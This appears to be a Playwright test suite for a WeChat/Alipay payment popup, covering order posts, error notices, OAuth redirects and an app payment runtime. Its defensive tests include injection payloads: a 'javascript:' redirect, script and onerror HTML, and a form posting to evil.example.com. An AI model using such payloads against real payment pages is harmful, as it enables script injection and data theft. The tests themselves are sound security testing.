import { expect, expectOnTop, test, type Page, type Request } from './fixtures'
import { formOf, shot, signInTenant, watchErrors, ORIGIN, setHarnessProps } from './helpers'

const MESSENGER_AGENT =
  'Mozilla/5.0 (Linux; Android 12; M2012K11AC Build/SKQ1.211006.001; wv) AppleWebKit/537.36 (KHTML, like Gecko) Version/4.0 Chrome/86.0.4240.99 XWEB/4317 MMWEBSDK/20220903 Mobile Safari/537.36 MMWEBID/6150 MicroMessenger/8.0.28.2240(0x28001C55) WeChat/arm64 Weixin NetType/WIFI Language/zh_CN ABI/arm64'

function harness(props: Record<string, unknown>): string {
  return `harness.html?c=paymodel&props=${encodeURIComponent(JSON.stringify(props))}#/home`
}

const sheet = (page: Page) => page.locator('.pay-model__popup')
/** Waits until the popup's slide-in has finished, so a screenshot shows the whole sheet. */
async function settled(page: Page): Promise<void> {
  await expect(sheet(page)).toBeVisible()
  await page.waitForFunction(() => document.getAnimations().length === 0)
}
const row = (page: Page, name: string) => sheet(page).getByText(name, { exact: true })

async function events(page: Page): Promise<Array<{ name: string; args: unknown[] }>> {
  return page.evaluate(() => window.__harness!.events)
}

const setProps = setHarnessProps

const isOrderPost = (r: Request) => r.method() === 'POST' && /\/Rizovive\/(weixin|zfb)\//.test(r.url())

test.describe('payment sheet in a plain browser', () => {
  test.beforeEach(async ({ page }) => {
    await signInTenant(page)
  })

  test('handshake: -1 → 0 answers without opening, storing 1 opens it, the same value again does nothing', async ({
    page,
  }) => {
    const errors = watchErrors(page)
    await page.goto(harness({ showPayModel: -1, payCodeModel: '10000', payData: { total_free: 8 } }))
    await expect(page.locator('#zfbpay')).toBeAttached()
    await expect(sheet(page)).toBeHidden()
    await setProps(page, { showPayModel: 0 })
    await expect.poll(() => events(page)).toEqual([{ name: 'changPayModel', args: [1] }])
    await expect(sheet(page)).toBeHidden()
    await setProps(page, { showPayModel: 1 })
    await expect(sheet(page)).toBeVisible()
    await setProps(page, { showPayModel: 1 })
    expect(await events(page)).toHaveLength(2)
    await expect(row(page, '选择支付方式')).toBeVisible()
    await expect(row(page, '微信支付')).toBeVisible()
    await expect(row(page, '支付宝支付')).toBeVisible()
    await settled(page)
    await shot(page, 'pay-model-plain')
    await row(page, '取消').click()
    await expect(sheet(page)).toBeHidden()
    errors.expectNone()
  })

  test('"微信支付" posts the whole record to /weixin/h5pay, shows the notice and goes to the H5 page', async ({
    page,
  }) => {
    await page.goto(harness({ showPayModel: 0, payCodeModel: '10000', payData: { total_free: 8, descname: '充值' } }))
    await expect(sheet(page)).toBeVisible()
    let release: () => void = () => undefined
    const held = new Promise<void>((r) => (release = r))
    await page.route('**/Rizovive/weixin/h5pay', async (route) => {
      await held
      await route.continue()
    })
    const posted = page.waitForRequest((r) => r.url().endsWith('/Rizovive/weixin/h5pay'))
    await row(page, '微信支付').click()
    const body = formOf((await posted).postData())
    expect(body).toEqual({ total_free: '8', descname: '充值', userid: '20001', payCodeModel: '10000' })
    await expectOnTop(page.getByText('正在拉起微信支付...'))
    await shot(page, 'pay-model-h5-notice')
    release()
    await expect(page).toHaveURL(/\/Rizovive\/mock-pay\/h5\?order=VST/)
    await expect(page.locator('[data-key="total_free"]')).toHaveText('8')
    await expect(page.locator('[data-key="payCodeModel"]')).toHaveText('10000')
  })

  test('code 500 shows its msg and leaves the sheet open; a transport failure shows only the common notice', async ({
    page,
    pageErrors,
  }) => {
    pageErrors.allowResource(/\/zfb\/vstpay$/)
    await page.goto(harness({ showPayModel: 0, payCodeModel: '10000', payData: { total_free: 0 } }))
    await row(page, '微信支付').click()
    await expect(page.getByText('支付金额不正确')).toBeVisible()
    await expect(sheet(page)).toBeVisible()
    await shot(page, 'pay-model-h5-refused')
    await page.route('**/Rizovive/zfb/vstpay', (route) => route.abort('connectionrefused'))
    await row(page, '支付宝支付').click()
    await expectOnTop(page.getByText('服务器连接,异常。请检查你的网络'))
    await expect(sheet(page)).toBeVisible()
    await expect(page).toHaveURL(/harness\.html/)
  })

  test('a double tap makes one order; the rows are free again after the reply', async ({ page }) => {
    await page.goto(harness({ showPayModel: 0, payCodeModel: '10000', payData: { total_free: 8 } }))
    const posts: Request[] = []
    page.on('request', (r) => {
      if (isOrderPost(r)) posts.push(r)
    })
    await page.route('**/Rizovive/weixin/h5pay', async (route) => {
      await new Promise((r) => setTimeout(r, 400))
      await route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 500, msg: '订单创建失败' }) })
    })
    await row(page, '微信支付').click()
    await row(page, '微信支付').click()
    await row(page, '支付宝支付').click()
    await expectOnTop(page.getByText('订单创建失败'))
    expect(posts).toHaveLength(1)
    await page.unroute('**/Rizovive/weixin/h5pay')
    await page.route('**/Rizovive/weixin/h5pay', (route) =>
      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 500, msg: '再次失败' }) }),
    )
    await row(page, '微信支付').click()
    await expectOnTop(page.getByText('再次失败'))
    expect(posts).toHaveLength(2)
  })

  test('an H5 address off the allowed payment hosts is not followed', async ({ page }) => {
    await page.goto(harness({ showPayModel: 0, payCodeModel: '10000', payData: { total_free: 8 } }))
    await page.route('**/Rizovive/weixin/h5pay', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({ code: 200, obj: 'javascript:alert(1)' }),
      }),
    )
    await row(page, '微信支付').click()
    await expectOnTop(page.getByText('支付页面地址异常，已停止跳转'))
    await expect(page).toHaveURL(/harness\.html/)
  })
})

test.describe('payment sheet, second channel', () => {
  test.beforeEach(async ({ page }) => {
    await signInTenant(page)
  })

  test('"支付宝支付" rebuilds the channel form and the checkout receives its hidden fields', async ({ page }) => {
    await page.goto(harness({ showPayModel: 0, payCodeModel: '10001', payData: { total_free: 260 } }))
    const posted = page.waitForRequest((r) => r.url().endsWith('/Rizovive/zfb/vstpay'))
    await row(page, '支付宝支付').click()
    expect(formOf((await posted).postData())).toMatchObject({
      total_free: '260',
      payCodeModel: '10001',
      userid: '20001',
    })
    await expect(page).toHaveURL(/\/Rizovive\/mock-pay\/alipay\/checkout\?charset=utf-8/)
    await expect(page.locator('[data-key="请求方式"]')).toHaveText('POST')
    await expect(page.locator('[data-key="out_trade_no"]')).toHaveText(/^VST/)
    await expect(page.locator('[data-key="biz_content"]')).toContainText('"total_amount":"260"')
    await expect(page.locator('[data-key="sign"]')).toHaveText(/^mock-sign-/)
    await shot(page, 'pay-model-zfb-checkout')
  })

  const checkout = `${ORIGIN}/Rizovive/mock-pay/alipay/checkout`
  for (const [label, html] of [
    [
      'a script inside the form',
      `<form method="post" action="${checkout}"><input type="hidden" name="a" value="1"><script>window.__ran = 1</script></form>`,
    ],
    [
      'an onerror handler',
      `<form method="post" action="${checkout}"><input type="hidden" name="a" value="1"></form><img src="x" onerror="window.__ran = 1">`,
    ],
    [
      'a foreign action',
      `<form method="post" action="https://evil.example.com/collect"><input type="hidden" name="a" value="1"></form><script>window.__ran = 1</script>`,
    ],
    ['two forms', `<form method="post" action="${checkout}"></form><form method="post" action="${checkout}"></form>`],
  ] as const) {
    test(`a channel form with ${label} runs nothing and goes nowhere`, async ({ page }) => {
      await page.goto(harness({ showPayModel: 0, payCodeModel: '10000', payData: { total_free: 8 } }))
      await page.route('**/Rizovive/zfb/vstpay', (route) =>
        route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 200, obj: html }) }),
      )
      let dialogs = 0
      page.on('dialog', (d) => {
        dialogs += 1
        void d.dismiss()
      })
      await row(page, '支付宝支付').click()
      await expectOnTop(page.getByText('支付表单异常，已停止支付'))
      await expect(page).toHaveURL(/harness\.html/)
      expect(await page.evaluate(() => window.__ran)).toBeUndefined()
      expect(await page.locator('#zfbpay').innerHTML()).toBe('')
      expect(dialogs).toBe(0)
    })
  }
})

test.describe('payment sheet inside the messenger', () => {
  test.use({ userAgent: MESSENGER_AGENT })

  test('no second channel; "微信支付" goes through the authorisation stand-in without an order POST', async ({
    page,
  }) => {
    await signInTenant(page)
    const posts: Request[] = []
    page.on('request', (r) => {
      if (isOrderPost(r)) posts.push(r)
    })
    await page.goto(
      harness({
        showPayModel: 0,
        payCodeModel: '10003',
        payData: { total_free: 1500, mainKey: 'HO88231', descname: '定金', otherids: '7,8' },
      }),
    )
    await expect(row(page, '微信支付')).toBeVisible()
    await expect(row(page, '支付宝支付')).toHaveCount(0)
    await settled(page)
    await shot(page, 'pay-model-messenger')
    const authorize = page.waitForRequest((r) => r.url().includes('/connect/oauth2/authorize'))
    await row(page, '微信支付').click()
    const url = new URL((await authorize).url())
    expect([...url.searchParams.keys()]).toEqual(['appid', 'redirect_uri', 'response_type', 'scope', 'state'])
    expect(url.searchParams.get('redirect_uri')).toBe(
      `${new URL(page.url()).origin}/Rizovive/weixin/gzhpay?total_free=1500`,
    )
    expect(url.searchParams.get('response_type')).toBe('code')
    expect(url.searchParams.get('scope')).toBe('snsapi_userinfo')
    expect(url.searchParams.get('state')).toBe('20001_10003_HO88231')
    await expect(page).toHaveURL(
      /\/Rizovive\/weixin\/gzhpay\?total_free=1500&code=mockcode\d+&state=20001_10003_HO88231#wechat_redirect$/,
    )
    await expect(page.locator('[data-key="mainKey"]')).toHaveText('HO88231')
    await shot(page, 'pay-model-gzh-return')
    expect(posts).toEqual([])
  })

  test('without an order the state ends empty and the service reads "no order"', async ({ page }) => {
    await page.goto(harness({ showPayModel: 0, payCodeModel: '10000', payData: { total_free: 8 } }))
    await row(page, '微信支付').click()
    await expect(page).toHaveURL(/state=_10000_#wechat_redirect$/)
    await expect(page.locator('[data-key="mainKey"]')).toHaveText('无订单')
  })
})

test.describe('payment sheet in the app', () => {
  async function inApp(page: Page, payment: NonNullable<Window['__fakeRuntime']>['payment']) {
    await signInTenant(page)
    await page.addInitScript((p) => {
      window.localStorage.setItem('content', 'appContent')
      window.__fakeRuntime = { payment: p }
    }, payment)
  }
  const fake = (page: Page) =>
    page.evaluate(() => window.__fakeRuntime?.payment as { requests: Array<{ channel: string; statement: string }> })

  test('"微信支付" posts app_type "user", hands the order text to "wxpay", alerts "支付成功！" and steps back', async ({
    page,
  }) => {
    const errors = watchErrors(page)
    await inApp(page, { channels: ['alipay', 'wxpay'], outcome: 'success' })
    const logs: string[] = []
    page.on('console', (m) => logs.push(m.text()))
    await page.goto(
      harness({ showPayModel: 0, payCodeModel: '10004', payData: { total_free: 3200, otherids: '11,12' } }),
    )
    await page.waitForFunction(() => 'fireReady' in (window.__runtime ?? {}))
    await page.evaluate(async () => {
      await window.__harness!.router.isReady()
      await window.__harness!.router.push('/pay-test-previous')
      window.__runtime!.fireReady('4.1.1', 'uuid-test')
    })
    await expect.poll(() => logs).toEqual(expect.arrayContaining(['alipay', 'wxpay']))
    const posted = page.waitForRequest((r) => r.url().endsWith('/Rizovive/weixin/appay'))
    await row(page, '微信支付').click()
    expect(formOf((await posted).postData())).toEqual({
      total_free: '3200',
      otherids: '11,12',
      userid: '20001',
      app_type: 'user',
      payCodeModel: '10004',
    })
    const reply = (await (await (await posted).response())?.json()) as { obj?: unknown } | undefined
    await expect(page.getByText('支付成功！')).toBeVisible()
    const requests = (await fake(page)).requests
    expect(requests).toHaveLength(1)
    expect(requests[0]?.channel).toBe('wxpay')
    expect(requests[0]?.statement).toBe(JSON.stringify(reply?.obj))
    await shot(page, 'pay-model-app-paid')
    await expect(page.locator('#harness-route')).toHaveText('/pay-test-previous')
    await page.getByRole('button', { name: '确定' }).click()
    await expect(page.locator('#harness-route')).toHaveText('/home')
    errors.expectNone()
  })

  test('a cancelled runtime payment shows nothing; a channel list failure alerts its message', async ({ page }) => {
    await inApp(page, { listError: '支付服务未安装', outcome: 'cancel' })
    await page.goto(harness({ showPayModel: 0, payCodeModel: '10000', payData: { total_free: 8 } }))
    const dialog = page.waitForEvent('dialog')
    await page.waitForFunction(() => 'fireReady' in (window.__runtime ?? {}))
    await page.evaluate(() => window.__runtime!.fireReady('4.1.1', 'uuid-test'))
    const d = await dialog
    expect(d.message()).toBe('获取支付通道失败：支付服务未安装')
    await d.accept()
    await row(page, '微信支付').click()
    await expect.poll(async () => (await fake(page)).requests.length).toBe(1)
    await expect(page.getByText('支付成功！')).toHaveCount(0)
    await expect(sheet(page)).toBeVisible()
  })
})
